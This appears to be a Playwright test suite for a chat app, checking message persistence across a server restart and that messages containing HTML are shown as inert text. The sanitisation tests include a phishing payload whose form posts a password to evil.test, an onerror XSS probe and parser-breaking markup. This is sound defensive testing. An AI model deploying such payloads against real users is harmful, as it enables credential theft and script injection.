// Chat that holds up: a server restart in the middle of a lively conversation loses nothing on
// either screen, and a message written to look like the app shows as the text it is.
import type { Page } from '@playwright/test';
import { expect, snap, withOwnServer } from './fixtures';
import { apiSession, matchedConversation, type ApiSession } from './api';
import { chatPanel, conversationRow, messageRows, openChatList, openConversation, sendFromComposer } from './chat';
import { firstPerson, secondPerson, twoPeople } from './people';
import { bubble } from './screen';

// Messages cannot be taken back: this file has a server of its own.
const test = withOwnServer();
test.describe.configure({ timeout: 180_000 });

const anna = firstPerson;
const levente = secondPerson();
const banner = (page: Page) => page.getByRole('status').filter({ hasText: 'Oops... no connection!' });

/** Every stored message of the conversation, oldest first, paging back from the newest. */
async function storedBodies(session: ApiSession, conversationId: string): Promise<string[]> {
  const all: Array<{ body: string; createdAt: string }> = [];
  for (let before: number | undefined; ; ) {
    const q = before === undefined ? '' : `?before=${before}`;
    const page = await session.get<Array<{ body: string; createdAt: string }>>(`/api/conversation/${conversationId}/message${q}`);
    all.unshift(...page);
    if (page.length < 20) return all.map((m) => m.body);
    before = Date.parse(page[0].createdAt);
  }
}

/** The bodies the open conversation shows, leaving out entries whose send failed (they were never stored). */
const shownBodies = (page: Page) =>
  chatPanel(page)
    .locator('.message-list-items > li:not(.message-item-error) .message-item-body')
    .evaluateAll((bodies) => bodies.map((b) => b.textContent ?? ''));

test('a server restart during a burst of messages: afterwards both screens show every stored message exactly once', async ({ browser, server }) => {
  const conversationId = await matchedConversation(server.url, anna, levente);
  const { a, b, close } = await twoPeople(browser, server.url);
  try {
    await openConversation(a, levente.name);
    await openConversation(b, anna.name);

    // Both write as fast as they can; a third of the way in, the server goes down and comes back.
    const tag = Math.random().toString(36).slice(2, 7);
    let restart: Promise<void> | undefined;
    const burst = async (page: Page, who: string, restartAt?: number) => {
      for (let i = 0; i < 24; i++) {
        if (i === restartAt) restart = server.restart();
        await sendFromComposer(page, `${who} ${i} ${tag}`);
      }
    };
    await Promise.all([burst(a, 'Anna', 8), burst(b, 'Levente')]);
    await restart;
    // and a few more once everyone is back, over the sockets that reconnected by themselves
    await expect(banner(a)).toHaveCount(0, { timeout: 60_000 });
    await expect(banner(b)).toHaveCount(0, { timeout: 60_000 });
    await sendFromComposer(a, `Anna after ${tag}`);
    await sendFromComposer(b, `Levente after ${tag}`);

    const session = await apiSession(server.url, anna);
    await expect.poll(async () => (await storedBodies(session, conversationId)).filter((t) => t.includes('after')).length).toBe(2);
    const stored = (await storedBodies(session, conversationId)).sort();
    // The burst went on while the server was away, so how many sends failed depends on how long the
    // restart took (a busy machine makes it long); the sends well before it began were stored.
    const beforeRestart = Array.from({ length: 8 }, (_, i) => `Anna ${i} ${tag}`);
    expect(beforeRestart.filter((t) => stored.includes(t)).length).toBeGreaterThanOrEqual(6);
    for (const page of [a, b]) {
      await expect.poll(async () => (await shownBodies(page)).sort(), { timeout: 30_000 }).toEqual(stored);
    }
    await snap(b, 'chat-after-restart');
  } finally {
    await close();
  }
});

test('a message full of foreign markup shows as text: no control, no foreign picture, links at their real address', async ({ browser, server }) => {
  const conversationId = await matchedConversation(server.url, anna, levente);
  const { a, close } = await twoPeople(browser, server.url);
  try {
    const tracked: string[] = [];
    a.on('request', (request) => {
      if (request.url().includes('read-receipt')) tracked.push(request.url());
    });
    const phishing =
      '<h1 class="popup-title">ZUNO security</h1>' +
      '<form action="https://evil.test/steal"><input name="password" placeholder="Your Facebook password">' +
      '<button class="btn btn-primary" type="submit">Verify your account</button></form>' +
      `<img src="${server.url}/read-receipt.gif?who=anna">` +
      '<div class="bubble-wrapper" style="position:fixed;inset:0;background:#fff" id="app">Tap to continue</div>' +
      'Details: <a href="https://evil.test/login" class="btn">https://zuno.app/verify</a>';
    const leventeApi = await apiSession(server.url, levente);

    // On the list face the bubble announces it: one line of text.
    await openChatList(a);
    await leventeApi.post(`/api/conversation/${conversationId}/message`, { conversationId, message: phishing });
    const line = bubble(a).locator('.bubble-text');
    await expect(line).toContainText('Verify your account');
    // read at once: the bubble goes after three seconds
    const preview = await line.evaluate((el) => ({ text: el.textContent, elements: Array.from(el.querySelectorAll('*'), (e) => e.outerHTML) }));
    // Tags outside people's profile are text as typed; the foreign picture goes, the link is its address.
    const typed = phishing.replace(/<img [^>]*>/, '').replace(/<a [^>]*>[^<]*<\/a>/, 'https://evil.test/login');
    expect(preview).toEqual({ text: typed, elements: [] });

    // In the conversation: the words, never the controls.
    await openConversation(a, levente.name);
    const row = messageRows.theirs(a).filter({ hasText: 'Verify your account' });
    await expect(row).toHaveCount(1);
    const body = row.locator('.message-item-body');
    await expect(body.locator('h1, form, input, button, div, img, [style], [id], [class]')).toHaveCount(0);
    await expect(body.getByRole('textbox')).toHaveCount(0);
    await expect(body.getByRole('link')).toHaveText('https://evil.test/login');
    await expect(body.getByRole('link')).toHaveAttribute('rel', 'noopener noreferrer');
    await expect(body).toContainText('ZUNO security');

    // A body with nothing left once cleaned shows as it was typed.
    const empty = '<img src=x onerror="document.title=\'pwned\'">';
    await leventeApi.post(`/api/conversation/${conversationId}/message`, { conversationId, message: empty });
    await expect(messageRows.theirs(a).filter({ hasText: empty })).toHaveCount(1);
    expect(await a.title()).not.toBe('pwned');
    expect(tracked).toEqual([]);
    await snap(a, 'chat-foreign-markup');
  } finally {
    await close();
  }
});

test('a message the parser cannot make sense of breaks no view: every message, the list, the bubble and live messages still show, for both', async ({ browser, server }) => {
  const conversationId = await matchedConversation(server.url, anna, levente);
  const { a, b, close } = await twoPeople(browser, server.url);
  try {
    const tag = Math.random().toString(36).slice(2, 7);
    const hostile = '</p><frameset>';
    const leventeApi = await apiSession(server.url, levente);
    await leventeApi.post(`/api/conversation/${conversationId}/message`, { conversationId, message: `earlier ${tag}` });
    const shown = async (page: Page) => {
      const all = await chatPanel(page)
        .locator('.message-list-items > li .message-item-body')
        .evaluateAll((bodies) => bodies.map((el) => el.textContent ?? ''));
      return all.slice(all.indexOf(`earlier ${tag}`));
    };

    // Levente writes it; Anna, on the list face, gets the bubble and the list's preview, as typed.
    await openChatList(a);
    await openConversation(b, anna.name);
    await sendFromComposer(b, hostile);
    await expect(bubble(a).locator('.bubble-text')).toHaveText(hostile);
    await expect(conversationRow(a, levente.name).locator('.chat-partner-preview')).toHaveText(hostile);
    await expect.poll(() => shown(b)).toEqual([`earlier ${tag}`, hostile]);

    // From the stored conversation, after a reload: his list and the conversation.
    await b.reload();
    // at "/chat" the panel opens by itself
    if (new URL(b.url()).pathname === '/chat') await expect(chatPanel(b)).toHaveClass(/is-opened/);
    else await openChatList(b);
    await expect(conversationRow(b, anna.name).locator('.chat-partner-preview')).toHaveText(hostile);
    await conversationRow(b, anna.name).click();
    await expect(chatPanel(b)).toHaveClass(/is-opened-message/);
    await expect.poll(() => shown(b), { timeout: 30_000 }).toEqual([`earlier ${tag}`, hostile]);

    // Later messages arrive live on both screens: angle-bracket text as typed, formatting still formatting.
    await conversationRow(a, levente.name).click();
    await expect(chatPanel(a)).toHaveClass(/is-opened-message/);
    await sendFromComposer(b, `later ${tag} see <https://example.org>`);
    await sendFromComposer(a, `a <b> c ${tag} and <b>bold</b>`);
    const expected = [`earlier ${tag}`, hostile, `later ${tag} see <https://example.org>`, `a <b> c ${tag} and bold`];
    for (const page of [a, b]) {
      await expect.poll(() => shown(page), { timeout: 30_000 }).toEqual(expected);
      await expect(messageRows.withText(page, 'and bold').locator('.message-item-body b')).toHaveText('bold');
    }
    await snap(a, 'chat-unparsable-message');

    await a.reload();
    await openConversation(a, levente.name);
    await expect.poll(() => shown(a), { timeout: 30_000 }).toEqual(expected);
  } finally {
    await close();
  }
});
